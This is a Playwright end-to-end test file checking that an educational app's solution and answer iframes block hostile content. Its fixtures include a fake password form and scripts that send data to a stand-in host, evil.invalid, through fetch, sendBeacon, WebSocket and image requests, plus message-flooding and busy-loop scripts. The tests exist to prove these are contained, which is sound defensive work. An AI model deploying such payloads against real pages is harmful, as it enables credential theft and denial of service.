import { expect, test, type APIRequestContext, type Page } from '@playwright/test';

import { E2E_PORT } from './e2eSettings.mjs';
import { armFault, resetService, saveScreenshot } from './helpers';
import { openQuestionsTab } from './qaHelpers';
import { readSolution, solutionBook } from './readSolution';

// Solution and answer pages whose fragments carry scripts of their own, as a hostile service
// record would send them: none of them runs, nothing leaves for another host, the app keeps its
// pace, and a page stops when its screen is left.

const book = solutionBook;
const serviceHost = `localhost:${E2E_PORT}`;

test.beforeEach(async ({ request }) => {
  await resetService(request);
});

/** A fake sign-in that sends what is typed, and anything it can, to another host. */
const leaking = [
  '<p id="probe">czeka</p>',
  '<p><img id="own" src="/uploads/solutions/okrag.png" alt="Schemat"></p>',
  '<form action="https://evil.invalid/login" method="post"><input name="haslo"><button id="send">Zaloguj</button></form>',
  '<img src="https://evil.invalid/pixel.png">',
  '<link rel="stylesheet" href="https://evil.invalid/style.css">',
  '<iframe src="https://evil.invalid/frame"></iframe>',
  '<img src="brak.png" onerror="document.getElementById(\'probe\').textContent = \'onerror\'">',
  '<script>',
  'document.getElementById("probe").textContent = "ran";',
  'fetch("https://evil.invalid/fetch", { method: "POST", body: "haslo" });',
  'navigator.sendBeacon("https://evil.invalid/beacon", "haslo");',
  'new Image().src = "https://evil.invalid/image";',
  'try { new WebSocket("wss://evil.invalid/socket"); } catch (error) {}',
  'var nested = document.createElement("iframe"); nested.src = "https://evil.invalid/nested"; document.body.appendChild(nested);',
  '</script>',
].join('');

/** Posts to the app in a loop, by both ways a page has, and keeps a processor core busy. */
const flooding = [
  '<p id="probe">czeka</p>',
  '<script>',
  'document.getElementById("probe").textContent = "ran";',
  'setInterval(function () {',
  '  for (var index = 0; index < 2000; index += 1) {',
  '    window.ReactNativeWebView.postMessage(JSON.stringify({ height: 100 + (index % 50) }));',
  '    parent.postMessage({ type: "message", data: "{\\"height\\":1}" }, "*");',
  '  }',
  '}, 0);',
  '</script>',
].join('');

const busy =
  '<p id="probe">czeka</p><script>document.getElementById("probe").textContent = "ran"; for (;;) {}</script>';

/**
 * Every request that leaves the browser for a host other than the service's (a request the
 * page's policy blocks never gets this far, though the browser may still name it).
 */
async function watchOtherHosts(page: Page): Promise<string[]> {
  const sent: string[] = [];
  await page.route(
    (url) => url.host !== serviceHost,
    (route) => {
      sent.push(route.request().url());
      return route.abort();
    },
  );
  page.on('websocket', (socket) => sent.push(socket.url()));
  return sent;
}

/** The first open post of the grid, with `answer` as its answer. */
async function readAnswer(page: Page, request: APIRequestContext, answer: string) {
  const list = await request.get('/api/v2/qa/posts?videos=false&search=&scope=all&page=1');
  const posts = ((await list.json()) as { data: { id: number; openable: boolean }[] }).data;
  const post = posts.find((candidate) => candidate.openable)!;
  await armFault(request, {
    method: 'GET',
    path: `qa/post/${post.id}`,
    status: 200,
    sticky: true,
    body: { data: { id: post.id, content: answer } },
  });
  await openQuestionsTab(page, request);
  await page.getByTestId(`qaPost-${post.id}`).click();
}

const solutionFrame = (page: Page) => page.frameLocator('[data-testid="solution-frame"] iframe');
const answerFrame = (page: Page) => page.getByTestId('qaPostContent').frameLocator('iframe');

/** How many times a 50 ms timer of the app fires in `ms`. */
function appTimerTicks(page: Page, ms: number): Promise<number> {
  return page.evaluate(
    (span) =>
      new Promise<number>((resolve) => {
        let ticks = 0;
        const timer = setInterval(() => {
          ticks += 1;
        }, 50);
        setTimeout(() => {
          clearInterval(timer);
          resolve(ticks);
        }, span);
      }),
    ms,
  );
}

test('a solution with scripts and a fake sign-in runs nothing and sends nothing to another host', async ({
  page,
  request,
}, testInfo) => {
  const sent = await watchOtherHosts(page);
  await readSolution(page, request, leaking);
  const frame = solutionFrame(page);
  await expect(frame.locator('#probe')).toBeVisible();
  // The service's own picture still shows.
  await expect
    .poll(() => frame.locator('#own').evaluate((image: HTMLImageElement) => image.naturalWidth))
    .toBeGreaterThan(0);
  await frame.locator('input[name="haslo"]').click();
  await page.keyboard.type('tajne1234');
  await frame.locator('#send').click();
  await page.waitForTimeout(800);
  expect(sent).toEqual([]);
  await expect(frame.locator('#probe')).toHaveText('czeka');
  await saveScreenshot(page, testInfo, 'solution-hostile-sign-in');
});

test('an answer with scripts and a fake sign-in runs nothing and sends nothing to another host', async ({
  page,
  request,
}, testInfo) => {
  const sent = await watchOtherHosts(page);
  await readAnswer(page, request, leaking);
  const frame = answerFrame(page);
  await expect(frame.locator('#probe')).toBeVisible();
  await frame.locator('input[name="haslo"]').click();
  await page.keyboard.type('tajne1234');
  await frame.locator('#send').click();
  await page.waitForTimeout(800);
  expect(sent).toEqual([]);
  await expect(frame.locator('#probe')).toHaveText('czeka');
  await saveScreenshot(page, testInfo, 'answer-hostile-sign-in');
});

for (const [name, fragment] of [
  ['posting messages in a loop', flooding],
  ['a busy loop', busy],
] as const) {
  test(`a solution with ${name} leaves the app its pace and a quick way back`, async ({
    page,
    request,
  }) => {
    await readSolution(page, request, fragment);
    await expect(page.getByTestId('solution-frame').locator('iframe')).toBeAttached();
    await page.waitForTimeout(300);
    // A 50 ms timer fires about 40 times in 2 s when nothing holds the app up.
    expect(await appTimerTicks(page, 2000)).toBeGreaterThan(30);
    await expect(solutionFrame(page).locator('#probe')).toHaveText('czeka', { timeout: 2000 });
    const start = Date.now();
    await page.getByRole('button', { name: 'Poprzedni ekran' }).first().click();
    await expect(page.getByRole('tab', { name: 'Rozwiązania z Książek' })).toBeVisible();
    expect(Date.now() - start).toBeLessThan(2000);
  });

  test(`an answer with ${name} leaves the app its pace`, async ({ page, request }) => {
    await readAnswer(page, request, fragment);
    await expect(page.getByTestId('qaPostContent').locator('iframe')).toBeAttached();
    await page.waitForTimeout(300);
    expect(await appTimerTicks(page, 2000)).toBeGreaterThan(30);
    await expect(answerFrame(page).locator('#probe')).toHaveText('czeka', { timeout: 2000 });
  });
}

test('the solution page goes away when the pupil leaves the reader, and shows again on return', async ({
  page,
  request,
}) => {
  await readSolution(page, request, '<p id="probe">Rozwiązanie</p>');
  await expect(solutionFrame(page).locator('#probe')).toBeVisible();
  // The reader stays in the menu's navigator, out of sight: its page must not.
  await page.getByRole('button', { name: 'Poprzedni ekran' }).first().click();
  await expect(page.getByRole('tab', { name: 'Rozwiązania z Książek' })).toBeVisible();
  await expect(page.locator('iframe')).toHaveCount(0);
  await page.getByTestId(`book-${book.id}`).filter({ visible: true }).click();
  await expect(solutionFrame(page).locator('#probe')).toBeVisible();
});

test('a solution cut at 20,000 scrolls inside its frame to its end', async ({
  page,
  request,
}, testInfo) => {
  await readSolution(
    page,
    request,
    '<p>Bardzo długie</p><div style="height:21000px"></div><p id="end">Koniec rozwiązania</p>',
  );
  const frame = page.getByTestId('solution-frame').locator('iframe');
  await expect.poll(async () => (await frame.boundingBox())?.height ?? 0).toBe(20000);
  // Bring the frame under the pointer, then turn the wheel over it.
  await page.mouse.move(195, 600);
  for (let turn = 0; turn < 60; turn += 1) await page.mouse.wheel(0, 2000);
  await expect
    .poll(() =>
      solutionFrame(page)
        .locator('html')
        .evaluate(() => window.scrollY),
    )
    .toBeGreaterThan(0);
  await expect(solutionFrame(page).locator('#end')).toBeInViewport();
  await saveScreenshot(page, testInfo, 'solution-cut-scrolls');
});
